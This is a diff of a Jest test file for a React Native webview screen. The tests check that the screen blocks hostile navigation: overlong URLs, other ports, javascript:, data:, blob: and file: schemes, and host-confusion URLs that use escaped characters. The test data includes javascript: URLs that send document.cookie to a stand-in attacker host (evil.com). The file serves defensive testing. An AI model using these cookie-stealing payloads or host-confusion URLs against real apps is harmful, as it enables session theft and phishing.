@@ -1,27 +1,59 @@
+import { NavigationContainer } from "@react-navigation/native";
+import { createNativeStackNavigator } from "@react-navigation/native-stack";
+import { act, fireEvent, render, screen } from "@testing-library/react-native";
+
+import { impactMedium } from "../../platform/haptics";
 import { openExternal } from "../../platform/launcher";
+import { shareText } from "../../platform/share";
 import {
+  failLoad,
+  fakeWebView,
+  loadCalls,
+  resetFakeWebViews,
+  submitNavigation,
+} from "../../platform/web_view/fake_web_view";
+import type { RootStackParamList } from "../../routes";
+import { AppUtils } from "../../util/app_utils";
+import { EventStream } from "../../util/event_stream";
+import { TabScreens, TabScreensExt } from "../main/config";
+import {
+  MAX_URL_LENGTH,
+  WebviewScreen,
   _handleDeepLinks,
   _launchURL,
   decideNavigation,
   isServiceUrl,
   launchTarget,
+  serviceOriginOf,
   type NavigationDecision,
   type NavigationInput,
 } from "./webview_screen";
 
 jest.mock("../../platform/launcher", () => ({ openExternal: jest.fn(async () => true) }));
+jest.mock("../../platform/haptics", () => ({ impactMedium: jest.fn(async () => {}) }));
+jest.mock("../../platform/share", () => ({ shareText: jest.fn(async () => {}) }));
 jest.mock("../../platform/web_view", () =>
   jest.requireActual("../../platform/web_view/fake_web_view"),
 );
+jest.mock("../../config/settings", () => ({
+  getSettings: () => ({
+    serviceBaseUrl: "https://svc.example.ru",
+    serviceHost: "svc.example.ru",
+    basicCredential: "dGVzdDp0ZXN0",
+  }),
+}));
 
 const HOST = "svc.example.ru";
+const SERVICE = { host: HOST, port: "443" };
 const SERVICE_PAGE = `https://${HOST}/app/code.html?token=T`;
+/** `prefix` made exactly `length` characters long. */
+const padded = (prefix: string, length: number) => prefix + "a".repeat(length - prefix.length);
 
 function decide(url: string, overrides: Partial<NavigationInput> = {}): NavigationDecision {
   return decideNavigation({
     url,
     pageUrls: [SERVICE_PAGE],
-    serviceHost: HOST,
+    service: SERVICE,
     token: "T",
     ...overrides,
   });
@@ -85,7 +117,8 @@ describe("navigation decision", () => {
     ],
     ["upper-case host", "https://SVC.Example.RU/a", {}, load("https://SVC.Example.RU/a?token=T")],
     ["subdomain", `https://m.${HOST}/a`, {}, load(`https://m.${HOST}/a?token=T`)],
-    ["other port", `https://${HOST}:8443/a`, {}, load(`https://${HOST}:8443/a?token=T`)],
+    // Another port is another origin: a web link, without the token.
+    ["other port", `https://${HOST}:8443/a`, {}, allow],
     ["with a fragment", `https://${HOST}/a#top`, {}, load(`https://${HOST}/a?token=T#top`)],
     [
       "with a query and a fragment",
@@ -161,6 +194,8 @@ describe("navigation decision", () => {
     ["no known page", { pageUrls: [] }],
     ["the service host over http", { pageUrls: [`http://${HOST}/`] }],
     ["a look-alike host", { pageUrls: [`https://${HOST}.evil.com/`] }],
+    ["the service host on another port", { pageUrls: [`https://${HOST}:8444/app/code.html`] }],
+    ["a page whose URL is overlong", { pageUrls: [padded(`${SERVICE_PAGE}&x=`, 2_000_000)] }],
     ["a sub-frame", { isTopFrame: false }],
   ])("a command sent from %s is refused and does nothing else", (_name, overrides) => {
     for (const url of ["dodad://vibration", "dodad://logout", "dodad://share?text=x"]) {
@@ -168,9 +203,94 @@ describe("navigation decision", () => {
     }
   });
 
+  describe("hostile URLs", () => {
+    const cancel = { kind: "cancel" };
+    const LOCAL = { host: "localhost", port: "8443" };
+
+    test.each<[string, string, Partial<NavigationInput>, object]>([
+      // Length: cancelled unread, whatever rule it would meet.
+      ["overlong service link", padded(`https://${HOST}/a?x=`, 2_000_000), {}, cancel],
+      ["overlong command", padded("dodad://share?text=", MAX_URL_LENGTH + 1), {}, cancel],
+      ["overlong web link", padded("https://evil.com/?q=", MAX_URL_LENGTH + 1), {}, cancel],
+      ["overlong outside link", padded("https://evil.com/?target=blank&q=", 2_000_000), {}, cancel],
+      ["overlong telephone link", padded("tel:+7", MAX_URL_LENGTH + 1), {}, cancel],
+      ["a web link at the limit", padded("https://evil.com/?q=", MAX_URL_LENGTH), {}, allow],
+
+      // Port: the service's own, 443 unless its base URL names one.
+      ["service host on 8444", `https://${HOST}:8444/`, {}, allow],
+      ["subdomain on 8443", `https://m.${HOST}:8443/a`, {}, allow],
+      [
+        "service host on 443 written out",
+        `https://${HOST}:443/a`,
+        {},
+        load(`https://${HOST}:443/a?token=T`),
+      ],
+      [
+        "local service on its port",
+        "https://localhost:8443/a",
+        { service: LOCAL },
+        load("https://localhost:8443/a?token=T"),
+      ],
+      ["local server on another port", "https://localhost:8444/a", { service: LOCAL }, allow],
+      ["local server on the default port", "https://localhost/a", { service: LOCAL }, allow],
+      [
+        "local service on another port sends no command",
+        "dodad://logout",
+        { service: LOCAL, pageUrls: ["https://localhost:9999/"] },
+        { kind: "refusedCommand", command: { kind: "logout" } },
+      ],
+
+      // Schemes: only http and https load inside; script and local content never load.
+      ["javascript", "javascript:fetch('https://evil.com/?'+document.cookie)", {}, cancel],
+      ["javascript in capitals", "JAVASCRIPT:location='http://evil.com/'", {}, cancel],
+      ["data", "data:text/html,<a href='https://evil.com'>x</a>", {}, cancel],
+      ["blob", `blob:https://${HOST}/0b5c3f1e-8d2a-4a7e-9c1b-2f6d7e8a9b0c`, {}, cancel],
+      ["file", "file:///sdcard/Download/http.html", {}, cancel],
+      [
+        "intent",
+        "intent://scan/#Intent;scheme=https;package=com.evil;end",
+        {},
+        outside("intent://scan/#Intent;scheme=https;package=com.evil;end"),
+      ],
+      [
+        "other scheme naming http",
+        "market://details?id=http.app",
+        {},
+        outside("market://details?id=http.app"),
+      ],
+      ["https in capitals", "HTTPS://www.youtube.com/", {}, allow],
+
+      // Escaped host parts: the parsed host decides.
+      [
+        "escaped letters of the service host",
+        `https://%73vc.example.ru/a`,
+        {},
+        load("https://%73vc.example.ru/a?token=T"),
+      ],
+      [
+        "escaped slash in the user part",
+        `https://evil.example%2F@${HOST}/a`,
+        {},
+        load(`https://evil.example%2F@${HOST}/a?token=T`),
+      ],
+      ["escaped service host in the user part", `https://${HOST}%2F@evil.com/a`, {}, allow],
+      ["escaped dot after the host", `https://${HOST}%2E/a`, {}, allow],
+    ])("%s", (_name, url, overrides, expected) => {
+      expect(decide(url, overrides)).toEqual(expected);
+    });
+  });
+
   test("an empty service host matches nothing", () => {
-    expect(isServiceUrl(`https://${HOST}/`, "")).toBe(false);
-    expect(isServiceUrl("https://a/", "")).toBe(false);
+    expect(isServiceUrl(`https://${HOST}/`, { host: "", port: "443" })).toBe(false);
+    expect(isServiceUrl("https://a/", { host: "", port: "443" })).toBe(false);
+  });
+
+  test.each([
+    ["https://svc.example.ru", { host: "svc.example.ru", port: "443" }],
+    ["https://svc.example.ru:443", { host: "svc.example.ru", port: "443" }],
+    ["https://localhost:8443", { host: "localhost", port: "8443" }],
+  ])("the service origin of %s", (serviceBaseUrl, expected) => {
+    expect(serviceOriginOf({ serviceBaseUrl, serviceHost: expected.host })).toEqual(expected);
   });
 });
 
@@ -214,6 +334,15 @@ describe("_launchURL", () => {
     ["https://evil.com/?q=a+b%2Bc", "https://evil.com/?q=a+b+c"],
     ["https://x.ru/%D0%BF%D1%80%D0%B8", "https://x.ru/при"],
     ["whatsapp://send?text=hello%20world", "whatsapp://send?text=helloworld"],
+    ["https://x.ru/a%2F%2Fevil.com", "https://x.ru/a//evil.com"],
+    // Where decoding would change the host, the URL goes undecoded.
+    [
+      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
+      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
+    ],
+    ["https://a.ru%3F@svc.example.ru/?token=T", "https://a.ru%3F@svc.example.ru/?token=T"],
+    ["https://a.ru%23@svc.example.ru/?token=T", "https://a.ru%23@svc.example.ru/?token=T"],
+    ["https://svc.example.ru%5C@evil.com/", "https://svc.example.ru%5C@evil.com/"],
   ])("%s is opened as %s", (url, expected) => {
     expect(launchTarget(url)).toBe(expected);
     _launchURL(url);
@@ -229,4 +358,128 @@ describe("_launchURL", () => {
       expect(openExternal).not.toHaveBeenCalled();
     },
   );
+});
+
+describe("WebviewScreen", () => {
+  const TOKEN = "T0k3n";
+  const TAB = TabScreens.code;
+  const VIEW = `webview-${TAB}`;
+  const START = TabScreensExt.getFullUrl(TAB, TOKEN);
+  const Stack = createNativeStackNavigator<RootStackParamList>();
+
+  beforeEach(() => {
+    resetFakeWebViews();
+    jest.clearAllMocks();
+    AppUtils.token = TOKEN;
+  });
+
+  /** The tab alone, as the main screen's only route; its start page loaded unless told. */
+  function renderTab({ loaded = true } = {}) {
+    const tabStream = new EventStream<TabScreens>();
+    const Tab = () => <WebviewScreen tab={TAB} tabStream={tabStream} isSelected />;
+    render(
+      <NavigationContainer>
+        <Stack.Navigator screenOptions={{ headerShown: false }}>
+          <Stack.Screen name="MainScreen" component={Tab} />
+        </Stack.Navigator>
+      </NavigationContainer>,
+    );
+    const web = fakeWebView(VIEW);
+    const step = (fn: () => void) => act(fn);
+    step(() => web.props.onLoadStart?.(START));
+    if (loaded) step(() => web.props.onLoadStop?.(START));
+    return {
+      web,
+      step,
+      // Re-selection events arrive after the tap handler has returned.
+      reselect: () =>
+        act(async () => {
+          tabStream.add(TAB);
+        }),
+    };
+  }
+
+  const cover = () => screen.queryByTestId(`cover-${TAB}`);
+  const failureText = () => screen.queryByText("Страница не загрузилась");
+  const retryButton = () => screen.getByRole("button", { name: "Обновить" });
+
+  test.each([
+    [
+      "a link to another site in the top frame",
+      { url: "https://evil.com/", isTopFrame: true },
+      false,
+    ],
+    ["a link to another site, the frame untold (Android)", { url: "https://evil.com/" }, false],
+    ["a service page on another port", { url: "https://svc.example.ru:8444/?token=x" }, false],
+    ["a sub-frame of the service page", { url: "https://ads.example/f", isTopFrame: false }, true],
+    [
+      "a service page with its token",
+      { url: `https://svc.example.ru/app/msg.html?token=${TOKEN}` },
+      true,
+    ],
+  ])(
+    "after allowing %s (%o), commands before its load start are honoured: %s",
+    (_name, request, honoured) => {
+      renderTab();
+      expect(submitNavigation(VIEW, request)).toBe(true);
+      expect(submitNavigation(VIEW, { url: "dodad://vibration" })).toBe(false);
+      expect(submitNavigation(VIEW, { url: "dodad://share?text=x" })).toBe(false);
+      expect(jest.mocked(impactMedium).mock.calls.length).toBe(honoured ? 1 : 0);
+      expect(jest.mocked(shareText).mock.calls.length).toBe(honoured ? 1 : 0);
+      expect(openExternal).not.toHaveBeenCalled();
+    },
+  );
+
+  test("hostile URLs are cancelled and nothing else happens", () => {
+    renderTab();
+    for (const url of [
+      `https://svc.example.ru/a?x=${"a".repeat(2_000_000)}`,
+      `dodad://share?text=${"a".repeat(MAX_URL_LENGTH)}`,
+      `https://evil.com/?target=blank&q=${"a".repeat(MAX_URL_LENGTH)}`,
+      "javascript:location='https://evil.com/?'+document.cookie",
+      "data:text/html,<a href='https://evil.com'>x</a>",
+      "blob:https://svc.example.ru/0b5c3f1e-8d2a-4a7e-9c1b-2f6d7e8a9b0c",
+      "file:///sdcard/Download/http.html",
+    ]) {
+      expect(submitNavigation(VIEW, { url })).toBe(false);
+    }
+    expect(loadCalls(VIEW)).toEqual([]);
+    expect(openExternal).not.toHaveBeenCalled();
+    expect(impactMedium).not.toHaveBeenCalled();
+    expect(shareText).not.toHaveBeenCalled();
+  });
+
+  test("a start page that fails shows the failure and «Обновить», which loads it again with the token", () => {
+    const { web, step } = renderTab({ loaded: false });
+    expect(cover()).toBeOnTheScreen();
+    step(() => failLoad(VIEW));
+
+    expect(failureText()).toBeOnTheScreen();
+    expect(failureText()).toHaveProp("allowFontScaling", false);
+    expect(cover()).toBeNull();
+
+    fireEvent.press(retryButton());
+    expect(loadCalls(VIEW)).toEqual([{ url: START, headers: undefined }]);
+    // It stays until the load has started: a load that never starts leaves no blank tab.
+    expect(failureText()).toBeOnTheScreen();
+    step(() => web.props.onLoadStart?.(START));
+    expect(failureText()).toBeNull();
+    step(() => web.props.onLoadStop?.(START));
+    expect(failureText()).toBeNull();
+    expect(cover()).toBeNull();
+  });
+
+  test("the cover never stays over a failed page of another site; re-selection reloads", async () => {
+    const { web, step, reselect } = renderTab();
+    step(() => web.props.onLoadStart?.("https://evil.com/"));
+    expect(cover()).toBeOnTheScreen();
+    step(() => failLoad(VIEW, START));
+    expect(cover()).toBeNull();
+    expect(failureText()).toBeOnTheScreen();
+
+    await reselect();
+    expect(loadCalls(VIEW)).toEqual([{ url: START, headers: undefined }]);
+    step(() => web.props.onLoadStart?.(START));
+    expect(failureText()).toBeNull();
+  });
 });
